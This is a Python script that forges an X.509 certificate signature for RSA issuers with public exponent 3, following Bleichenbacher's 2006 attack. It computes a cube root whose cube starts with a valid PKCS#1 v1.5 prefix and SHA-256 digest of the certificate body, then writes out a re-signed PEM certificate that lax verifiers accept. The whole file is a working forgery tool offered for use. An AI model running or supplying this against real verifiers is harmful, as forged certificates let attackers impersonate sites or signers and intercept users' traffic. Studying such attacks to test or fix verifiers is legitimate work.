#!/usr/bin/python3
"""forge_e3.py CERT.pem OUT.pem: re-signs the certificate with a forged PKCS#1 v1.5 signature for an
issuer whose public exponent is 3 (Bleichenbacher 2006): a cube root whose cube begins with
00 01 FF 00 DigestInfo(SHA-256 of the tbsCertificate) and ends in garbage, which a verifier that
does not check the whole block accepts."""
import hashlib
import sys

from cryptography import x509


def der_len(n):
    if n < 0x80:
        return bytes([n])
    b = n.to_bytes((n.bit_length() + 7) // 8, "big")
    return bytes([0x80 | len(b)]) + b


def tlv(tag, content):
    return bytes([tag]) + der_len(len(content)) + content


def icbrt_ceil(v):
    lo, hi = 0, 1 << ((v.bit_length() + 2) // 3 + 1)
    while lo < hi:
        mid = (lo + hi) // 2
        if mid ** 3 < v:
            lo = mid + 1
        else:
            hi = mid
    return lo


cert = x509.load_pem_x509_certificate(open(sys.argv[1], "rb").read())
tbs = cert.tbs_certificate_bytes
k = 256  # 2048-bit issuer key
digest_info = bytes.fromhex("3031300d060960864801650304020105000420") + hashlib.sha256(tbs).digest()
prefix = b"\x00\x01\xff\x00" + digest_info
# The prefix, then the largest value below it with the same leading bytes: any cube root that lands
# between the two keeps the prefix.
low = int.from_bytes(prefix + b"\x00" * (k - len(prefix)), "big")
high = int.from_bytes(prefix + b"\xff" * (k - len(prefix)), "big")
s = icbrt_ceil(low)
assert s ** 3 <= high, "no cube root keeps the prefix"
sig = s.to_bytes(k, "big")
alg = tlv(0x30, tlv(0x06, bytes.fromhex("2a864886f70d01010b")) + b"\x05\x00")
forged = tlv(0x30, tbs + alg + tlv(0x03, b"\x00" + sig))
import base64
body = base64.encodebytes(forged).decode().replace("\n", "")
lines = [body[i:i + 64] for i in range(0, len(body), 64)]
open(sys.argv[2], "w").write("-----BEGIN CERTIFICATE-----\n" + "\n".join(lines) + "\n-----END CERTIFICATE-----\n")
